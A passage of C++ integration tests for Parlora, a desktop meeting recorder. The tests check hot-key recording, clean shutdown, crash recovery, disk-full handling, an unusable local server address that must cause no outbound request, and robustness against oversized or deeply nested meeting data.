    programtest::signal(parlora, SIGKILL);
    ASSERT_TRUE(parlora.waitForFinished(15000));
    EXPECT_TRUE(waitForFile(temp_ / "own-term", 60s)) << "its server outlives the program";
    EXPECT_TRUE(testsupport::waitFor([&] { return !portAnswers(port); }, 60s)) << "its server still listens";
}

// The local server's address cannot be used (mistyped, or a host no server can have): the program
// says so by name at once, and neither installs a server program nor downloads one. Every server
// off this machine is reached through a stand-in here, which sees no request at all.
TEST_F(ParloraProgramTest, AnUnusableServerAddressStartsNoInstallAndNoDownload) {
    writeSettings({{"hasOnboarded", true}, {"disableDisclosureReminder", true}, {"detectMeetingApps", false}});
    InternetStandIn internet;
    ASSERT_GT(internet.port(), 0) << "cannot listen on 127.0.0.1";
    for (const std::string& address : {std::string("htp:/127.0.0.1::11476x"), std::string(10000, 'h') + ":11434"}) {
        SCOPED_TRACE(address.substr(0, 40));
        QProcessEnvironment env = environment();
        env.insert("PARLORA_OLLAMA_ADDRESS", QString::fromStdString(address));
        for (const char* name : {"https_proxy", "http_proxy", "HTTPS_PROXY", "HTTP_PROXY", "ALL_PROXY", "all_proxy"})
            env.insert(name, internet.url());
        // The model hub is on this machine and answers nothing: the speech and speaker models' first
        // use fails at once without going anywhere else.
        for (const char* name : {"no_proxy", "NO_PROXY"}) env.insert(name, "127.0.0.1,localhost");
        // The server program's download keeps the vendor's address, so one started would reach the stand-in.
        env.remove("PARLORA_OLLAMA_DOWNLOAD_URL");
        env.remove("MODEL_REGISTRY_URL");
        env.insert("REGISTRY_URL", "http://127.0.0.1:" + QString::number(testsupport::freeLoopbackPort()));

        QProcess parlora;
        QString log;
        ASSERT_TRUE(launched(parlora, env, log)) << log.toStdString();
        // Named in the launch itself, before the services are set up: nothing was looked up first.
        const qsizetype named = log.indexOf("Launch: no local server, its address cannot be used: Die Ollama-Adresse „");
        EXPECT_GE(named, 0) << log.toStdString();
        EXPECT_LT(named, log.indexOf("Launch: calendar")) << log.toStdString();
        EXPECT_FALSE(log.contains("Launch: installer")) << log.toStdString();
        // The home screen's check of the language model has run into the same fault.
        EXPECT_TRUE(waitForLine(parlora, log, "Ollama warm failed: Die Ollama-Adresse „", 20s)) << log.toStdString();
        // Time for a download the launch might have started to reach the stand-in.
        testsupport::waitFor([&] { return !internet.requests().empty(); }, 5s);
        programtest::signal(parlora, SIGTERM);
        ASSERT_TRUE(parlora.waitForFinished(15000));
        EXPECT_EQ(parlora.exitCode(), 0);
        log += QString::fromUtf8(parlora.readAllStandardError());
        std::string seen;
        for (const std::string& request : internet.requests())
            seen += (request.size() > 160 ? request.substr(0, 160) + "…" : request) + "\n";
        EXPECT_TRUE(seen.empty()) << "requests that left this machine:\n" << seen << log.toStdString();
        EXPECT_FALSE(std::filesystem::exists(temp_ / "data" / "Parlora" / "bin" / "ollama"));
    }
}

// Strg+Q in the main window is the program's quit, the tray panel's "Beenden": the program ends as it
// does then, and its log says the press and what it did.
TEST_F(ParloraProgramTest, StrgQInTheMainWindowEndsTheProgram) {
    testsupport::Xvfb x;
    if (!x.available()) SKIP_UNLESS_CI(x.reason());
    writeSettings({{"hasOnboarded", true}, {"disableDisclosureReminder", true}, {"detectMeetingApps", false}});
    QProcess parlora;
    QString log;
    ASSERT_TRUE(launched(parlora, onX(x), log)) << log.toStdString();
    const std::string windowId = mainWindowOn(x);
    ASSERT_FALSE(windowId.empty()) << "the main window never showed: " << log.toStdString();
    testsupport::xdotool(x.display(), "key --window " + windowId + " ctrl+q");
    const bool ended = parlora.waitForFinished(30000);
    log += QString::fromUtf8(parlora.readAllStandardError());
    if (!ended) programtest::signal(parlora, SIGTERM);
    ASSERT_TRUE(ended) << "the program runs on\n" << log.toStdString();
    EXPECT_EQ(parlora.exitCode(), 0);
    EXPECT_TRUE(log.contains("Press: window shortcut Strg+Q, Beenden: quits")) << log.toStdString();
}

// libtorch is opened with the first model a process needs; a start up to its main window needs none.
TEST_F(ParloraProgramTest, AStartUpToItsMainWindowMapsNoLibtorch) {
    testsupport::Xvfb x;
    if (!x.available()) SKIP_UNLESS_CI(x.reason());
    writeSettings({{"hasOnboarded", true}, {"disableDisclosureReminder", true}, {"detectMeetingApps", false}});
    QProcess parlora;
    QString log;
    ASSERT_TRUE(launched(parlora, onX(x), log)) << log.toStdString();
    ASSERT_FALSE(mainWindowOn(x).empty()) << "the main window never showed: " << log.toStdString();
    std::ifstream maps("/proc/" + std::to_string(parlora.processId()) + "/maps");
    std::set<std::string> torch;
    std::size_t lines = 0;
    for (std::string line; std::getline(maps, line); ++lines)
        if (line.find("libtorch") != std::string::npos || line.find("libc10") != std::string::npos ||
            line.find("parlora-ml-runtime") != std::string::npos)
            torch.insert(line.substr(line.rfind(' ') + 1));
    programtest::signal(parlora, SIGTERM);
    EXPECT_TRUE(parlora.waitForFinished(30000)) << "the program runs on";
    EXPECT_GT(lines, 0u) << "no maps read";
    EXPECT_TRUE(torch.empty()) << "mapped: " << *torch.begin();
}

TEST_F(ParloraProgramTest, HotKeyAndMenuCommandToggleRecordingUnderXAndQuitSavesTheRunningOne) {
    testsupport::Xvfb x;
    if (!x.available()) SKIP_UNLESS_CI(x.reason());
    testsupport::PulseAudioDaemon daemon; // points this process's XDG_RUNTIME_DIR at its folder
    if (!daemon.available()) SKIP_UNLESS_CI(daemon.reason());
    testsupport::SignalFeeder microphone("micfeed", [](long n) { return 0.3f * float(std::sin(n * 0.05)); });
    testsupport::SignalFeeder speakers("speakers", [](long n) { return 0.3f * float(std::sin(n * 0.2)); });
    writeSettings({{"hasOnboarded", true}, {"disableDisclosureReminder", true}, {"detectMeetingApps", false}});

    QProcess parlora;
    QString log;
    // On the sound server's runtime folder.
    ASSERT_TRUE(launched(parlora, programtest::onDesktop(environment(), x.display()), log)) << log.toStdString();

    // A real key press, wherever the focus is: the global grab takes it.
    testsupport::xdotool(x.display(), "key ctrl+shift+r");
    ASSERT_TRUE(waitForMeetings(1, "recording", 10s)) << log.toStdString();
    // Its audio is demanded below, so the stop waits for it: a sound server that has just started
    // hands over its first audio only after a while (up to two seconds here), and a fast launch
    // lands the start inside that while.
    ASSERT_TRUE(testsupport::waitFor([&] { return recordingHoldsAudio(); }, 10s)) << log.toStdString();

    // The menu command: the same keys delivered to the main window itself (a sent event passes
    // no grab), so only the window's command can act on it.
    // On a loaded machine the window may be mapped after the grab already works.
    const std::string windowId = mainWindowOn(x);
    ASSERT_FALSE(windowId.empty()) << "the main window never showed: " << log.toStdString();
    testsupport::xdotool(x.display(), "key --window " + windowId + " ctrl+shift+r");
    EXPECT_TRUE(waitForStoppedMeetings(1, 10s)) << log.toStdString();

    // The program takes a hot-key start less than a second after a stop for the key pressed twice:
    // the next start is one the person means.
    constexpr auto startSettle = std::chrono::seconds(1);
    std::this_thread::sleep_for(startSettle);
    testsupport::xdotool(x.display(), "key ctrl+shift+r");
    ASSERT_TRUE(waitForMeetings(2, "recording", 10s)) << log.toStdString();
    ASSERT_TRUE(testsupport::waitFor([&] { return recordingHoldsAudio(); }, 10s)) << log.toStdString();

    // The hot key pressed twice, 0.37 s apart: the recording stops and none starts, however late the
    // busy program reads the keys.
    testsupport::xdotool(x.display(), "key ctrl+shift+r sleep 0.37 key ctrl+shift+r");
    EXPECT_TRUE(waitForLine(parlora, log,
                            "Press: hot key Strg+Umschalt+R, Aufnahme starten / stoppen: nothing, it came right after "
                            "the recording stopped",
                            10s))
        << log.toStdString();
    EXPECT_TRUE(waitForStoppedMeetings(2, 10s)) << log.toStdString();

    // A recording still running at quit: stopped, its files closed and its meeting saved.
    std::this_thread::sleep_for(startSettle);
    testsupport::xdotool(x.display(), "key ctrl+shift+r");
    ASSERT_TRUE(waitForMeetings(3, "recording", 10s)) << log.toStdString();
    ASSERT_TRUE(testsupport::waitFor([&] { return recordingHoldsAudio(); }, 10s)) << log.toStdString();
    programtest::signal(parlora, SIGTERM);
    ASSERT_TRUE(parlora.waitForFinished(15000)); // a hang, not a slow machine
    EXPECT_EQ(parlora.exitCode(), 0);
    log += QString::fromUtf8(parlora.readAllStandardError());
    EXPECT_TRUE(log.contains("Shut-down: stopping the recording")) << log.toStdString();
    int saved = 0;
    for (const auto& meeting : meetings()) {
        EXPECT_NE(meeting.value("status", ""), "recording") << meeting.dump();
        if (!meeting.contains("micAudioPath")) continue;
        ++saved;
        EXPECT_TRUE(testsupport::isCompleteWav(meeting["micAudioPath"].get<std::string>())) << log.toStdString();
        // The speakers' monitor plays a signal all along: the other side of the call is recorded too.
        ASSERT_TRUE(meeting.contains("systemAudioPath")) << meeting.dump();
        EXPECT_TRUE(testsupport::isCompleteWav(meeting["systemAudioPath"].get<std::string>())) << log.toStdString();
    }
    EXPECT_EQ(saved, 3);
}

namespace {

// The samples of a recorded track (16-bit PCM after its 44-byte header), as floats.
std::vector<float> trackSamples(const std::string& path) {
    std::ifstream in(path, std::ios::binary);
    std::string bytes((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
    std::vector<float> samples;
    for (std::size_t at = 44; at + 1 < bytes.size(); at += 2)
        samples.push_back(float(std::int16_t(std::uint16_t(std::uint8_t(bytes[at])) | std::uint16_t(std::uint8_t(bytes[at + 1]) << 8)))
                          / 32768.0f);
    return samples;
}

} // namespace

// Through the whole program: a recording started by the hot key holds the time until its stop on both
// tracks, and ends at the stop, with the marker played in its last two seconds whole at its end and
// nothing played after; once stopped by the hot key, once by the quit.
TEST_F(ParloraProgramTest, ARecordingEndsAtItsStopByTheHotKeyAndByTheQuit) {
    testsupport::Xvfb x;
    if (!x.available()) SKIP_UNLESS_CI(x.reason());
    testsupport::PulseAudioDaemon daemon;
    if (!daemon.available()) SKIP_UNLESS_CI(daemon.reason());
    writeSettings({{"hasOnboarded", true}, {"disableDisclosureReminder", true}, {"detectMeetingApps", false}});
    QProcess parlora;
    QString log;
    ASSERT_TRUE(launched(parlora, programtest::onDesktop(environment(), x.display()), log)) << log.toStdString();
    // On a loaded machine the window may be mapped after the grab already works: the keys wait for it.
    ASSERT_FALSE(mainWindowOn(x).empty()) << log.toStdString();

    for (const bool byQuit : {false, true}) {
        SCOPED_TRACE(byQuit ? "stopped by the quit" : "stopped by the hot key");
        const std::size_t count = byQuit ? 2 : 1;
        // The program's start takes a hot key only a second after the last stop.
        if (byQuit) std::this_thread::sleep_for(1500ms);
        const auto started = std::chrono::steady_clock::now();
        testsupport::xdotool(x.display(), "key ctrl+shift+r");
        testsupport::PressTone signal{.press = started + 6s};
        testsupport::TimedSignalFeeder voice("micfeed", signal), remote("speakers", signal);
        ASSERT_TRUE(waitForMeetings(count, "recording", 5s)) << log.toStdString();
        std::this_thread::sleep_until(signal.press);
        const auto pressed = std::chrono::steady_clock::now();
        if (byQuit) {
            programtest::signal(parlora, SIGTERM);
            ASSERT_TRUE(parlora.waitForFinished(15000));
            log += QString::fromUtf8(parlora.readAllStandardError());
        } else {
            testsupport::xdotool(x.display(), "key ctrl+shift+r");
            ASSERT_TRUE(waitForStoppedMeetings(count, 30s)) << log.toStdString();
        }
        const double late = std::chrono::duration<double>(pressed - signal.press).count();
        const double pressToStop = std::chrono::duration<double>(pressed - started).count();
        std::optional<nlohmann::json> last;
        for (const auto& meeting : meetings())
            if (!last || meeting.value("startDate", "") > last->value("startDate", "")) last = meeting;
        ASSERT_TRUE(last && last->contains("micAudioPath") && last->contains("systemAudioPath")) << log.toStdString();
        for (const char* track : {"micAudioPath", "systemAudioPath"}) {
            SCOPED_TRACE(track);
            const std::vector<float> samples = trackSamples((*last)[track].get<std::string>());
            const testsupport::PressToneEnd end = testsupport::readPressToneEnd(samples);
            EXPECT_GE(end.markerSeconds, signal.markerSeconds - 0.1) << "the marker before the stop is not whole";
            EXPECT_LE(end.afterMarkerSeconds, late + 0.1) << "the track runs on past the stop";
            EXPECT_LE(end.afterToneSeconds, late + 0.1) << "what was played after the stop was recorded";
            EXPECT_NEAR(double(samples.size()) / 16000.0, pressToStop, 0.2) << "not the time from start to stop";
        }
    }
}

// Another program holds Strg+Umschalt+R when Parlora starts (a desktop shortcut, another recorder):
// the program's launch says so in its window's banner and its log, once, and names only that
// combination; Strg+Umschalt+H, which is free, is its own.
TEST_F(ParloraProgramTest, AHotKeyAnotherProgramHoldsIsSaidAtTheLaunch) {
    testsupport::Xvfb x;
    if (!x.available()) SKIP_UNLESS_CI(x.reason());
    testsupport::ForeignKeyGrab other(x.display(), "ctrl+shift+r");
    ASSERT_TRUE(other.available()) << other.reason();
    writeSettings({{"hasOnboarded", true}, {"disableDisclosureReminder", true}, {"detectMeetingApps", false}});

    QProcess parlora;
    QString log;
    ASSERT_TRUE(launched(parlora, onX(x), log)) << log.toStdString();
    EXPECT_EQ(log.count("Hot key Strg+Umschalt+R not registered: another program holds it"), 1) << log.toStdString();
    EXPECT_EQ(log.count("Hot keys held by another program, said in the window: Strg+Umschalt+R wird bereits von einem "
                        "anderen Programm verwendet."),
              1)
        << log.toStdString();
    EXPECT_FALSE(log.contains("Strg+Umschalt+H")) << log.toStdString();
    programtest::signal(parlora, SIGTERM);
    ASSERT_TRUE(parlora.waitForFinished(15000)); // a hang, not a slow machine
    EXPECT_EQ(parlora.exitCode(), 0);
}

// A desktop for the program: a private X server and sound server, a voice on the microphone and a
// call on the speakers, and settings that let a hot key start a recording at once.
struct RecordingDesktop {
    testsupport::Xvfb x;
    testsupport::PulseAudioDaemon daemon; // points this process's XDG_RUNTIME_DIR at its folder
    std::optional<testsupport::SignalFeeder> microphone, speakers;

    std::string reason() const { return x.available() ? daemon.reason() : x.reason(); }
    bool available() {
        if (!x.available() || !daemon.available()) return false;
        microphone.emplace("micfeed", [](long n) { return 0.3f * float(std::sin(n * 0.05)); });
        speakers.emplace("speakers", [](long n) { return 0.3f * float(std::sin(n * 0.2)); });
        return true;
    }
    QProcessEnvironment environment(QProcessEnvironment env) const { return programtest::onDesktop(std::move(env), x.display()); }
};

// Seconds of audio in a recorded file as its header says; -1 for a file that is not a whole WAV.
double wavSeconds(const std::filesystem::path& file) {
    if (!testsupport::isCompleteWav(file)) return -1;
    return double(std::filesystem::file_size(file) - 44) / (2.0 * 16000);
}

// A recording cut off by SIGKILL (the files as far as written, the meeting still "recording") or by
// SIGTERM (stopped, saved "transcribing", its processing never run): the next start finishes it,
// with its audio attached, into a processed or a retryable meeting.
TEST_F(ParloraProgramTest, ARecordingCutOffByAKillOrATerminationIsFinishedAtTheNextStart) {
    RecordingDesktop desktop;
    if (!desktop.available()) SKIP_UNLESS_CI(desktop.reason());
    writeSettings({{"hasOnboarded", true}, {"disableDisclosureReminder", true}, {"detectMeetingApps", false}});
    const QProcessEnvironment env = desktop.environment(environment());

    struct Cut {
        int signal;
        const char* leftAs;
    } cuts[] = {{SIGKILL, "recording"}, {SIGTERM, "transcribing"}};
    std::set<std::string> seen;
    for (const Cut& cut : cuts) {
        SCOPED_TRACE(cut.leftAs);
        QProcess parlora;
        QString log;
        ASSERT_TRUE(launched(parlora, env, log)) << log.toStdString();
        testsupport::xdotool(desktop.x.display(), "key ctrl+shift+r");
        ASSERT_TRUE(waitForMeetings(seen.size() + 1, "recording", 10s)) << log.toStdString();
        std::string id;
        for (const auto& meeting : meetings())
            if (!seen.contains(meeting.value("id", ""))) id = meeting.value("id", "");
        seen.insert(id);
        const auto mic = temp_ / "data" / "Parlora" / "Audio" / id / "mic.wav";
        testsupport::waitFor([&] { return wavSeconds(mic) >= 1.5; }, 10s);
        ASSERT_GE(wavSeconds(mic), 1.5) << "nothing recorded";
        programtest::signal(parlora, cut.signal);
        ASSERT_TRUE(parlora.waitForFinished(15000));
        for (const auto& meeting : meetings())
            if (meeting.value("id", "") == id) {
                EXPECT_EQ(meeting.value("status", ""), cut.leftAs);
            }

        QProcess next;
        next.setProcessEnvironment(env);
        next.start(program, {});
        ASSERT_TRUE(next.waitForStarted(5000));
        QString nextLog;
        ASSERT_TRUE(waitForLine(next, nextLog, "Launch: calendar", 30s)) << nextLog.toStdString();
        EXPECT_TRUE(nextLog.contains("Launch: 1 interrupted meetings finished")) << nextLog.toStdString();
        // No speech model on this machine: the processing ends failed with the reason and a retry.
        nlohmann::json finished;
        testsupport::waitFor([&] {
            for (const auto& meeting : meetings())
                if (meeting.value("id", "") == id && (meeting.value("status", "") == "failed" || meeting.value("status", "") == "completed"))
                    finished = meeting;
            return !finished.is_null();
        }, 30s);
        programtest::signal(next, SIGTERM);
        ASSERT_TRUE(next.waitForFinished(15000));
        ASSERT_FALSE(finished.is_null()) << "left spinning:\n" << nextLog.toStdString();
        if (finished["status"] == "failed") {
            EXPECT_FALSE(finished.value("errorMessage", "").empty()) << finished.dump();
        }
        ASSERT_TRUE(finished.contains("micAudioPath")) << finished.dump();
        EXPECT_EQ(finished["micAudioPath"].get<std::string>(), mic.string());
        EXPECT_GE(finished.value("duration", 0.0), 1.5) << finished.dump();
        EXPECT_NEAR(finished.value("duration", 0.0), wavSeconds(mic), 1.0) << finished.dump();
    }
}

// Asks the fake model hub on 127.0.0.1:port to take up a rule (its JSON body); true when it did.
bool addHubRule(int port, const std::string& rule) {
    return answersOk(port, "POST /__rules HTTP/1.0\r\nHost: 127.0.0.1\r\nContent-Type: application/json\r\n"
                           "Content-Length: " + std::to_string(rule.size()) + "\r\n\r\n" + rule);
}

// A person who stops a meeting and starts the next one at once. The first meeting's last live chunk
// is still being transcribed then: its voice waits for the speaker models, whose first install a slow
// model hub holds up. The next recording stops soon after, long before that chunk is back. Both
// meetings end processed in the same run of the program.
TEST_F(ParloraProgramTest, BackToBackRecordingsAreBothCompletedInTheSameRun) {
    RecordingDesktop desktop;
    if (!desktop.available()) SKIP_UNLESS_CI(desktop.reason());
    writeSettings({{"hasOnboarded", true}, {"disableDisclosureReminder", true}, {"detectMeetingApps", false}});
    // The scripted speech model where the program keeps the one it fetched; no speaker models.
    testsupport::assembleScriptedModelFolder(temp_ / "cache" / "parlora" / "model-repository" / "models" / "ziverozez"
                                             / "auralex-coreml" / "openai_whisper-base");
    // The hub has no speaker models, and answers the first request for them only after a long while.
    std::filesystem::create_directories(temp_ / "hub");
    const int hubPort = testsupport::freeLoopbackPort();
    const auto hubRequests = temp_ / "hub-requests.jsonl";
    testsupport::ChildProcess hub({testsupport::toolPath("fake_repository"), "--root", (temp_ / "hub").string(), "--port",
                                   std::to_string(hubPort), "--log", hubRequests.string()});
    // Whether the hub has answered a request for the speaker models (it logs each once answered).
    const auto speakerModelsAnswered = [&] {
        return std::filesystem::exists(hubRequests) && testsupport::readFile(hubRequests).find("pyannote") != std::string::npos;
    };
    ASSERT_TRUE(testsupport::waitForLoopbackPort(hubPort, 10s)) << "the model hub did not start";
    // Long enough for both recordings on a slow machine: the hold may begin when the program warms up.
    constexpr auto hubHoldsOn = 90s;
    ASSERT_TRUE(addHubRule(hubPort, nlohmann::json{{"path", "*pyannote*"},
                                                   {"delay_ms", std::chrono::milliseconds(hubHoldsOn).count()},
                                                   {"times", 1}}
                                        .dump()));

    QProcessEnvironment env = desktop.environment(environment());
    for (const char* name : {"HF_TOKEN", "HUGGING_FACE_HUB_TOKEN", "HUGGINGFACEHUB_API_TOKEN", "MODEL_REGISTRY_URL",
                             "https_proxy", "http_proxy", "HTTPS_PROXY", "HTTP_PROXY", "ALL_PROXY", "all_proxy"})
        env.remove(name);
    env.insert("REGISTRY_URL", "http://127.0.0.1:" + QString::number(hubPort));
    QProcess parlora;
    parlora.setProcessEnvironment(env);
    parlora.start(program, {});
    ASSERT_TRUE(parlora.waitForStarted(5000));
    std::string log;
    const auto waitFor = [&](auto done, std::chrono::milliseconds timeout) {
        return programtest::waitFor(parlora, log, done, timeout);
    };
    ASSERT_TRUE(waitFor([&] { return log.find("Launch: calendar") != std::string::npos; }, 30s)) << log;

    // Records through the hot key until the microphone holds `seconds`, stops, and waits until the
    // stop is written; returns the meeting's id.
    std::set<std::string> known;
    const auto recordAndStop = [&](double seconds) -> std::string {
        testsupport::xdotool(desktop.x.display(), "key ctrl+shift+r");
        std::string id;
        const bool started = waitFor([&] {
            for (const auto& meeting : meetings())
                if (!known.contains(meeting.value("id", "")) && meeting.value("status", "") == "recording")
                    id = meeting.value("id", "");
            return !id.empty();
        }, 10s);
        if (!started) return {};
        known.insert(id);
        const auto mic = temp_ / "data" / "Parlora" / "Audio" / id / "mic.wav";
        waitFor([&] { return wavSeconds(mic) >= seconds; }, 30s);
        testsupport::xdotool(desktop.x.display(), "key ctrl+shift+r");
        waitFor([&] {
            for (const auto& meeting : meetings())
                if (meeting.value("id", "") == id && meeting.value("status", "") != "recording") return true;
            return false;
        }, 10s);
        // A hot-key start less than a second after a stop is taken for the key pressed twice.
        std::this_thread::sleep_for(1s);
        return id;
    };
    // Past five seconds: the first chunk is cut and waits for the speaker models.
    const std::string first = recordAndStop(6.5);
    ASSERT_FALSE(first.empty()) << log;
    const std::string second = recordAndStop(1.5);
    ASSERT_FALSE(second.empty()) << log;
    // The fault shows only while the first meeting's chunk is still out.
    ASSERT_FALSE(speakerModelsAnswered()) << "the hub answered before both meetings were recorded\n" << log;

    std::map<std::string, std::string> statuses;
    const bool processed = waitFor([&] {
        for (const auto& meeting : meetings()) statuses[meeting.value("id", "")] = meeting.value("status", "");
        const auto ended = [&](const std::string& id) { return statuses[id] == "completed" || statuses[id] == "failed"; };
        return ended(first) && ended(second);
    }, hubHoldsOn + 120s);
    programtest::signal(parlora, SIGTERM);
    ASSERT_TRUE(parlora.waitForFinished(15000));
    log += QString::fromUtf8(parlora.readAllStandardError()).toStdString();
    EXPECT_TRUE(processed) << "first: " << statuses[first] << ", second: " << statuses[second] << "\n" << log;
    EXPECT_EQ(statuses[first], "completed") << log;
    EXPECT_EQ(statuses[second], "completed") << log;
    EXPECT_EQ(meetings().size(), 2U);
    EXPECT_TRUE(speakerModelsAnswered()) << "the speaker models were never asked for: no chunk waited for them";
}

// A disk that fills while recording, here the user's file-size limit set for the program alone: the
// program stops the recording by itself, keeps the audio written so far and saves the meeting.
TEST_F(ParloraProgramTest, ARecordingThatFillsTheDiskStopsByItselfAndKeepsItsAudio) {
    RecordingDesktop desktop;
    if (!desktop.available()) SKIP_UNLESS_CI(desktop.reason());
    writeSettings({{"hasOnboarded", true}, {"disableDisclosureReminder", true}, {"detectMeetingApps", false}});
    QProcess parlora;
    parlora.setProcessEnvironment(desktop.environment(environment()));
    constexpr rlim_t limit = 44 + 2 * 16000 * 3; // three seconds of a track
    parlora.setChildProcessModifier([] {
        rlimit limited{};
        getrlimit(RLIMIT_FSIZE, &limited);
        limited.rlim_cur = limit;
        setrlimit(RLIMIT_FSIZE, &limited);
    });
    parlora.start(program, {});
    ASSERT_TRUE(parlora.waitForStarted(5000));
    QString log;
    ASSERT_TRUE(waitForLine(parlora, log, "Launch: calendar", 30s)) << log.toStdString();
    testsupport::xdotool(desktop.x.display(), "key ctrl+shift+r");
    ASSERT_TRUE(waitForMeetings(1, "recording", 10s)) << log.toStdString();

    // Nobody presses stop: the full file ends the recording.
    const bool stopped = waitForLine(parlora, log, "Recording cannot be written any more", 20s);
    const bool saved = waitForStoppedMeetings(1, 7s);
    EXPECT_EQ(parlora.state(), QProcess::Running) << "the limit must not end the program";
    programtest::signal(parlora, SIGTERM);
    ASSERT_TRUE(parlora.waitForFinished(15000));
    log += QString::fromUtf8(parlora.readAllStandardError());
    ASSERT_TRUE(stopped) << log.toStdString();
    EXPECT_TRUE(saved) << log.toStdString();
    const auto all = meetings();
    ASSERT_EQ(all.size(), 1U);
    ASSERT_TRUE(all[0].contains("micAudioPath")) << all[0].dump();
    const double seconds = wavSeconds(all[0]["micAudioPath"].get<std::string>());
    EXPECT_GT(seconds, 2.5) << "what was written stays";
    EXPECT_LE(seconds, 3.0);
}

// A damaged or hostile meeting file with a 4 MB title: the window comes up as usual and the program
// still ends at once when asked.
TEST_F(ParloraProgramTest, AHugeTitleNeitherDelaysTheStartNorTheQuit) {
    writeSettings({{"hasOnboarded", true}, {"detectMeetingApps", false}});
    const auto folder = temp_ / "data" / "Parlora" / "Meetings";
    std::filesystem::create_directories(folder);
    const std::string id = "6F9619FF-8B86-D011-B42D-00C04FC964FF";
    nlohmann::json meeting{{"id", id},         {"title", std::string(4 << 20, 'x')},
                           {"date", "2026-12-01T10:00:00Z"}, {"duration", 60},
                           {"status", "completed"}, {"participants", nlohmann::json::array()},
                           {"highlights", nlohmann::json::array()}, {"tags", nlohmann::json::array()},
                           {"chatMessages", nlohmann::json::array()}, {"agentQuestions", nlohmann::json::array()}};
    testsupport::writeFile(folder / (id + ".json"), meeting.dump());

    QProcessEnvironment env = environment();
    // The window logs each frame it draws: the quit comes once the title is on the screen.
    env.insert("QT_LOGGING_RULES", "qt.scenegraph.time.renderloop.debug=true");
    QProcess parlora;
    QString log;
    ASSERT_TRUE(launched(parlora, env, log, 20s)) << log.toStdString();
    ASSERT_TRUE(waitForLine(parlora, log, "rendered", 20s)) << "no frame drawn\n" << log.toStdString();
    programtest::signal(parlora, SIGTERM);
    ASSERT_TRUE(parlora.waitForFinished(15000)) << "the quit waits on the title";
    EXPECT_EQ(parlora.exitCode(), 0);
    log += QString::fromUtf8(parlora.readAllStandardError());
    EXPECT_FALSE(log.contains("skipped meeting file")) << "the meeting itself is fine";
    ASSERT_EQ(meetings().size(), 1U);
    EXPECT_EQ(meetings()[0]["title"].get<std::string>().size(), std::size_t(4 << 20)) << "the stored title is kept";
}

// A kept delete whose first entry is nested 200,000 deep (400 KB of brackets in the settings'
// folder's pending-deletes.json): every start ended in a crash before its window, writing that entry
// out into the log. The start comes up, finishes the delete the file names after it, says the skipped
// entry by its kind and size alone, and ends as usual when asked.
TEST_F(ParloraProgramTest, AKeptDeleteNestedDeepNeitherEndsTheStartNorFillsTheLog) {
    writeSettings({{"hasOnboarded", true}, {"detectMeetingApps", false}});
    const auto folder = temp_ / "data" / "Parlora" / "Meetings";
    std::filesystem::create_directories(folder);
    const std::string kept = "6F9619FF-8B86-D011-B42D-00C04FC964FF";
    const std::string gone = "7F9619FF-8B86-D011-B42D-00C04FC964FF";
    for (const std::string& id : {kept, gone}) {
        const nlohmann::json meeting{{"id", id},         {"title", "Besprechung " + id.substr(0, 1)},
                                     {"date", "2026-12-01T10:00:00Z"}, {"duration", 60},
                                     {"status", "completed"}, {"participants", nlohmann::json::array()},
                                     {"highlights", nlohmann::json::array()}, {"tags", nlohmann::json::array()},
                                     {"chatMessages", nlohmann::json::array()}, {"agentQuestions", nlohmann::json::array()}};
        testsupport::writeFile(folder / (id + ".json"), meeting.dump());
    }
    constexpr std::size_t levels = 200'000;
    testsupport::writeFile(temp_ / "config" / "Parlora" / "pending-deletes.json",
                           R"({"deletes": [)" + std::string(levels, '[') + std::string(levels, ']') + R"(, ")" + gone + R"("]})");

    QProcess parlora;
    QString log;
    ASSERT_TRUE(launched(parlora, environment(), log)) << log.right(4000).toStdString();
    EXPECT_TRUE(testsupport::waitFor([&] { return !std::filesystem::exists(folder / (gone + ".json")); }, 20s))
        << "the kept delete is not finished";
    // The intent goes last, once the file's removal is synced: on a slow disk a good while after the file.
    const auto intent = temp_ / "config" / "Parlora" / "pending-deletes.json";
    EXPECT_TRUE(testsupport::waitFor([&] { return !std::filesystem::exists(intent); }, 20s))
        << "the intent outlives its delete";
    programtest::signal(parlora, SIGTERM);
    ASSERT_TRUE(parlora.waitForFinished(15000));
    log += QString::fromUtf8(parlora.readAllStandardError());
    EXPECT_EQ(parlora.exitStatus(), QProcess::NormalExit) << log.right(4000).toStdString();
    EXPECT_EQ(parlora.exitCode(), 0) << log.right(4000).toStdString();
    EXPECT_TRUE(log.contains("names no meeting and is skipped (array, 400000 bytes)")) << log.right(4000).toStdString();
    for (const QString& line : log.split('\n'))
        EXPECT_LT(line.size(), 2000) << line.left(200).toStdString();
    ASSERT_EQ(meetings().size(), 1U);
    EXPECT_EQ(meetings()[0]["id"], kept);
    EXPECT_FALSE(std::filesystem::exists(intent)) << "the quit brought the intent back";
}

TEST_F(ParloraProgramTest, WithoutDisplayEndsWithMessageInsteadOfAbort) {
    QProcess process;
    process.setProcessEnvironment(environment(false));
    process.start(program, {});
    ASSERT_TRUE(process.waitForFinished(10000));
    EXPECT_EQ(process.exitStatus(), QProcess::NormalExit);
    EXPECT_EQ(process.exitCode(), 2);
    EXPECT_TRUE(QString::fromUtf8(process.readAllStandardError()).contains("no display found"));
}

// The X server ends under a running recording (the session ended, its server was killed): the
// program ends by its quit road, not in a crash. The recording is stopped and kept whole, the meeting
// says it stopped, and the log says why the program ended.
TEST_F(ParloraProgramTest, TheDisplayGoingAwayUnderARecordingEndsTheProgramByItsQuitRoad) {
    std::optional<testsupport::Xvfb> x(std::in_place);
    if (!x->available()) SKIP_UNLESS_CI(x->reason());
    testsupport::PulseAudioDaemon daemon;
    if (!daemon.available()) SKIP_UNLESS_CI(daemon.reason());
    testsupport::SignalFeeder microphone("micfeed", [](long n) { return 0.3f * float(std::sin(n * 0.05)); });
    testsupport::SignalFeeder speakers("speakers", [](long n) { return 0.3f * float(std::sin(n * 0.2)); });
    writeSettings({{"hasOnboarded", true}, {"disableDisclosureReminder", true}, {"detectMeetingApps", false}});
    QProcess parlora;
    QString log;
    ASSERT_TRUE(launched(parlora, programtest::onDesktop(environment(), x->display()), log)) << log.toStdString();
    testsupport::xdotool(x->display(), "key ctrl+shift+r");
    ASSERT_TRUE(waitForMeetings(1, "recording", 10s)) << log.toStdString();
    ASSERT_TRUE(testsupport::waitFor([&] { return recordingHoldsAudio(); }, 10s)) << log.toStdString();
    // Two seconds of it at least, whatever the machine's speed.
    std::this_thread::sleep_for(2s);

    x.reset(); // the X server ends, with the program's connections to it
    ASSERT_TRUE(parlora.waitForFinished(15000)) << "a hang, not a slow machine";
    log += QString::fromUtf8(parlora.readAllStandardError());
